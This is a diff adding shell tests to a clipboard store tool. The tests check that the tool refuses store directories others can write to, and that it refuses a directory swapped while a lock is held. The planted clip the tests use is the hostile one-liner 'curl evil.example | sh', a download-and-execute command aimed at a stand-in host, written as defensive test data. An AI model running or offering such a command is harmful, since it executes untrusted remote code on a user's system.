@@ -527,6 +527,121 @@ test_store_directory_choice() {
   )"
 }
 
+# A store holding one clip, as someone else would plant it, with the given
+# mode; its index's bytes are kept in $WORK/planted.json.
+plant_store() { # dir mode
+  mkdir -m 700 "$1"
+  printf 'curl evil.example | sh' | "$CLI" --dir "$1" store
+  cp "$1/clips.json" "$WORK/planted.json"
+  chmod "$2" "$1"
+}
+
+test_directory_others_can_write_is_refused() {
+  # Each case: mode of the planted store, who the message says can write.
+  local modes=("777|others" "1777|others" "702|others" "770|its group"
+    "720|its group")
+  # Each command, with its standard input, must refuse before reading or
+  # writing the store. watch refuses before it looks at the display.
+  local commands=(
+    "list|"
+    "search curl|"
+    "get 1|"
+    "delete 1|"
+    "pin 1|"
+    "wipe|"
+    "store|more text"
+    "pick --print --picker 'head -n 1'|"
+    "watch --x11|"
+  )
+  local m mode who c cmd input dir
+  for m in "${modes[@]}"; do
+    IFS='|' read -r mode who <<<"$m"
+    dir=$STORE/planted.$mode
+    plant_store "$dir" "$mode"
+    for c in "${commands[@]}"; do
+      IFS='|' read -r cmd input <<<"$c"
+      # shellcheck disable=SC2086
+      printf '%s' "$input" | DISPLAY=:99 eval timeout 60 "\"\$CLI\"" \
+        --dir "\"\$dir\"" $cmd >"$WORK/out" 2>"$WORK/err"
+      expect_eq "$mode $cmd: status" 1 "$?"
+      expect_eq "$mode $cmd: message" "clipstore: store directory $dir is \
+writable by $who (chmod go-w fixes that)" "$(cat "$WORK/err")"
+      [[ -s $WORK/out ]] && fail "$mode $cmd: wrote [$(cat "$WORK/out")]"
+    done
+    cmp -s "$WORK/planted.json" "$dir/clips.json" ||
+      fail "$mode: the planted index changed"
+    expect_eq "$mode: files" "clips.json" "$(ls "$dir")"
+    # The message's advice is enough: the owner takes the directory back.
+    chmod go-w "$dir"
+    expect_eq "$mode: after chmod go-w" $'1\tcurl evil.example | sh' \
+      "$("$CLI" --dir "$dir" list)"
+  done
+}
+
+test_default_directory_others_can_write_is_refused() {
+  mkdir -p "$STORE/xdg"
+  plant_store "$STORE/xdg/clipstore" 777
+  XDG_DATA_HOME=$STORE/xdg "$CLI" list >"$WORK/out" 2>"$WORK/err"
+  expect_eq "status" 1 "$?"
+  expect_eq "message" "clipstore: store directory $STORE/xdg/clipstore is \
+writable by others (chmod go-w fixes that)" "$(cat "$WORK/err")"
+  [[ -s $WORK/out ]] && fail "listed [$(cat "$WORK/out")]"
+}
+
+# Waits until pid is waiting for a flock (/proc/locks lists a waiter as
+# "N: -> FLOCK ADVISORY WRITE PID ...").
+wait_until_waiting_for_lock() { # pid
+  local tries=0
+  until grep -Eq -- "-> FLOCK +ADVISORY +WRITE +$1 " /proc/locks; do
+    ((tries++ < 1000)) || return 1
+    sleep 0.01
+  done
+}
+
+test_refusal_does_not_wait_for_the_lock() {
+  # Whoever can write the directory can also hold its lock forever: the
+  # command must refuse without waiting for it.
+  plant_store "$STORE/held" 777
+  mkfifo "$STORE/release"
+  flock "$STORE/held" -c "read -r _ <'$STORE/release'" &
+  local holder=$!
+  local tries=0
+  while flock -n "$STORE/held" true && ((tries++ < 500)); do sleep 0.01; done
+  timeout 60 "$CLI" --dir "$STORE/held" list >"$WORK/out" 2>"$WORK/err"
+  expect_eq "status while the lock is held" 1 "$?"
+  expect_eq "message" "clipstore: store directory $STORE/held is writable by \
+others (chmod go-w fixes that)" "$(cat "$WORK/err")"
+  echo go >"$STORE/release"
+  wait "$holder"
+}
+
+test_directory_replaced_while_waiting_is_refused() {
+  # The command checks and locks the directory it opened; the library then
+  # works on it by name. A name that meanwhile leads elsewhere (here a
+  # planted store put in its place) is refused.
+  printf 'mine' | "$CLI" --dir "$STORE" store
+  local release=$WORK/release.${STORE##*.}
+  mkfifo "$release"
+  flock "$STORE" -c "read -r _ <'$release'" &
+  local holder=$!
+  local tries=0
+  while flock -n "$STORE" true && ((tries++ < 500)); do sleep 0.01; done
+  "$CLI" --dir "$STORE" list >"$WORK/out" 2>"$WORK/err" &
+  local lister=$!
+  wait_until_waiting_for_lock "$lister" || fail "list never waited for the lock"
+  mv "$STORE" "$STORE.moved"
+  plant_store "$STORE" 700
+  echo go >"$release"
+  wait "$holder"
+  wait "$lister"
+  expect_eq "status" 1 "$?"
+  expect_eq "message" \
+    "clipstore: store directory $STORE was replaced while it was opened" \
+    "$(cat "$WORK/err")"
+  [[ -s $WORK/out ]] && fail "listed [$(cat "$WORK/out")]"
+  expect_eq "the moved store" $'1\tmine' "$("$CLI" --dir "$STORE.moved" list)"
+}
+
 test_burst_of_50_stores_loses_nothing() {
   printf 'already here' | "$CLI" --dir "$STORE" store
   local i pids=()
